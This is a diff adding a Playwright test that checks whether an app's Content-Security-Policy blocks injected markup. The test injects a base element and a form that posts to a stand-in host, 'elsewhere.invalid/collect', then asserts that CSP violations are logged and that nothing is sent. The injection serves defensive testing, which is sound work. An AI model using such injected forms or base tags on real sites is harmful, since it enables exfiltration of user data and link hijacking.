@@ -52,3 +52,34 @@ test('the built app comes with the Content-Security-Policy, and its scripts prec
     }
   }
 });
+
+test('the policy keeps an injected form from posting off the page and an injected base from moving its links', async ({ browser }) => {
+  // A context of its own: the breaches this test causes on purpose are not the app's.
+  const context = await browser.newContext();
+  const page = await context.newPage();
+  await openList(page, daemon());
+  const blocked: string[] = [];
+  page.on('console', (message) => {
+    if (/Content Security Policy/i.test(message.text())) blocked.push(message.text());
+  });
+  let posted = false;
+  await page.route('http://elsewhere.invalid/**', (route) => {
+    posted = true;
+    return route.fulfill({ status: 200, body: 'taken' });
+  });
+  await page.evaluate(() => {
+    const base = document.createElement('base');
+    base.href = 'http://elsewhere.invalid/';
+    document.head.append(base);
+    const form = document.createElement('form');
+    form.method = 'post';
+    form.action = 'http://elsewhere.invalid/collect';
+    document.body.append(form);
+    form.submit();
+  });
+  await expect.poll(() => blocked.join('\n')).toMatch(/form-action/);
+  expect(blocked.join('\n')).toMatch(/base-uri/);
+  expect(posted).toBe(false);
+  expect(new URL(page.url()).origin).toBe(daemon().origin);
+  await context.close();
+});
